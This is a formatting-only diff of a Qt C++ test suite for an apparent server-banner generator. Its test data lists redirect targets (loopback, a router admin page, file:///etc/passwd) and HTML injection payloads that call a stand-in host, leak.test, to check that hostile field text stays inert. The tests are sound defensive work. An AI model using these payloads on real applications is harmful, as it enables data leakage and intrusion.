@@ -186,8 +186,9 @@ private slots:
         const QString second = QStringLiteral("http://cs-master.ru/blog/10.0.0.2:27016:black:cs16.gif");
         QTRY_VERIFY_WITH_TIMEOUT(shows(second), 10000);
         QVERIFY(m_proxy.requests().contains(second));
-        QVERIFY(images()->frame(QStringLiteral("http://cache.gametracker.com/server_info/10.0.0.1:27015/"
-                                               "b_560_95_1.png"))
+        QVERIFY(images()
+                    ->frame(QStringLiteral("http://cache.gametracker.com/server_info/10.0.0.1:27015/"
+                                           "b_560_95_1.png"))
                     .isNull());
     }
 
@@ -214,14 +215,14 @@ private slots:
         QTest::newRow("connection closed") << int(RecordingProxy::Answer::Close) << QByteArray() << 4;
         QTest::newRow("no answer at all") << int(RecordingProxy::Answer::Stall) << QByteArray() << 1;
         // The target would be fetched through the proxy and recorded, or reached directly.
-        QTest::newRow("redirect to loopback") << int(RecordingProxy::Answer::Redirect)
-                                              << QByteArray("http://127.0.0.1:9/secret") << 1;
-        QTest::newRow("redirect to the router") << int(RecordingProxy::Answer::Redirect)
-                                                << QByteArray("http://192.168.1.1/admin") << 1;
-        QTest::newRow("redirect to localhost") << int(RecordingProxy::Answer::Redirect)
-                                               << QByteArray("https://localhost/secret") << 1;
-        QTest::newRow("redirect to a local file") << int(RecordingProxy::Answer::Redirect)
-                                                  << QByteArray("file:///etc/passwd") << 1;
+        QTest::newRow("redirect to loopback")
+            << int(RecordingProxy::Answer::Redirect) << QByteArray("http://127.0.0.1:9/secret") << 1;
+        QTest::newRow("redirect to the router")
+            << int(RecordingProxy::Answer::Redirect) << QByteArray("http://192.168.1.1/admin") << 1;
+        QTest::newRow("redirect to localhost")
+            << int(RecordingProxy::Answer::Redirect) << QByteArray("https://localhost/secret") << 1;
+        QTest::newRow("redirect to a local file")
+            << int(RecordingProxy::Answer::Redirect) << QByteArray("file:///etc/passwd") << 1;
     }
 
     void anImageThatFailsOnlyShowsInThePane()
@@ -246,7 +247,8 @@ private slots:
         m_proxy.setAnswer(RecordingProxy::Answer::Image);
         m_proxy.clearRequests();
         generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.6"), QStringLiteral("2"));
-        QVERIFY(control<QPlainTextEdit>(QStringLiteral("Memo1"))->toPlainText().contains(QStringLiteral("10.0.0.6:2/")));
+        QVERIFY(
+            control<QPlainTextEdit>(QStringLiteral("Memo1"))->toPlainText().contains(QStringLiteral("10.0.0.6:2/")));
         QTRY_VERIFY_WITH_TIMEOUT(
             shows(QStringLiteral("http://cache.gametracker.com/server_info/10.0.0.6:2/b_560_95_1.png")), 10000);
     }
@@ -257,7 +259,8 @@ private slots:
         m_proxy.setRedirect("http://images.example.org/banner.png");
         generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
         QTRY_VERIFY_WITH_TIMEOUT(shows(gameTracker), 10000);
-        QCOMPARE(m_proxy.requests(), (QStringList{gameTracker, QStringLiteral("http://images.example.org/banner.png")}));
+        QCOMPARE(m_proxy.requests(),
+                 (QStringList{gameTracker, QStringLiteral("http://images.example.org/banner.png")}));
     }
 
     void hostileFieldTextIsData_data()
@@ -269,20 +272,22 @@ private slots:
         const QList<std::pair<const char*, QString>> payloads = {
             {"script", "x\"><script>new Image().src=\"http://leak.test/script\"</script><a href=\""},
             {"window.open", "x\"><script>window.open(\"http://leak.test/open\")</script><a href=\""},
-            {"meta refresh away", "x\"><meta http-equiv=\"refresh\" content=\"0;url=http://leak.test/refresh\"><a href=\""},
+            {"meta refresh away",
+             "x\"><meta http-equiv=\"refresh\" content=\"0;url=http://leak.test/refresh\"><a href=\""},
             {"meta refresh of itself", "x\"><meta http-equiv=\"refresh\" content=\"0\"><a href=\""},
             {"form post", "x\"><form id=\"f\" method=\"post\" action=\"http://leak.test/form\"><input name=\"a\" "
                           "value=\"b\"></form><script>document.getElementById(\"f\").submit()</script><a href=\""},
             {"frame", "x\"><iframe src=\"http://leak.test/frame\"></iframe><a href=\""},
-            {"frame with its own document", "x\"><iframe srcdoc=\"<img src=http://leak.test/srcdoc>\"></iframe><a href=\""},
+            {"frame with its own document",
+             "x\"><iframe srcdoc=\"<img src=http://leak.test/srcdoc>\"></iframe><a href=\""},
             {"style sheet and prefetch", "x\"><link rel=\"stylesheet\" href=\"http://leak.test/style\"><link "
                                          "rel=\"prefetch\" href=\"http://leak.test/prefetch\"><a href=\""},
             {"style sheet import", "x\"><style>@import url(http://leak.test/import.css);</style><a href=\""},
             {"background image", "x\"><table background=\"http://leak.test/background\" style=\"background-image:"
                                  "url(http://leak.test/css)\"><tr><td>x</td></tr></table><a href=\""},
             {"font", "x\"><style>@font-face{font-family:f;src:url(http://leak.test/font)}</style><a href=\""},
-            {"data image", "x\"><img src=\"data:image/png;base64," + RecordingProxy::imageBytes().toBase64()
-                               + "\"><a href=\""},
+            {"data image",
+             "x\"><img src=\"data:image/png;base64," + RecordingProxy::imageBytes().toBase64() + "\"><a href=\""},
             {"resource image", "x\"><img src=\"qrc:/korvane/icons/korvane-16.png\"><img src=\":/korvane/icons/"
                                "korvane-32.png\"><a href=\""},
             {"loopback images", "x\"><img src=\"http://127.0.0.1:9/a\"><img src=\"http://127.1:9/b\"><img "
@@ -322,7 +327,8 @@ private slots:
         const QStringList requests = m_proxy.requests();
         QVERIFY2(requests.size() <= 1, qPrintable(requests.join(u' ')));
         for (const QString& request : requests)
-            QVERIFY2(request.startsWith(QLatin1String("http://cache.gametracker.com/server_info/")), qPrintable(request));
+            QVERIFY2(request.startsWith(QLatin1String("http://cache.gametracker.com/server_info/")),
+                     qPrintable(request));
         QVERIFY(m_opened.isEmpty());
         QCOMPARE(pane()->url(), QUrl::fromLocalFile(resultPath()));
         QCOMPARE(images()->requested(), requests.size());
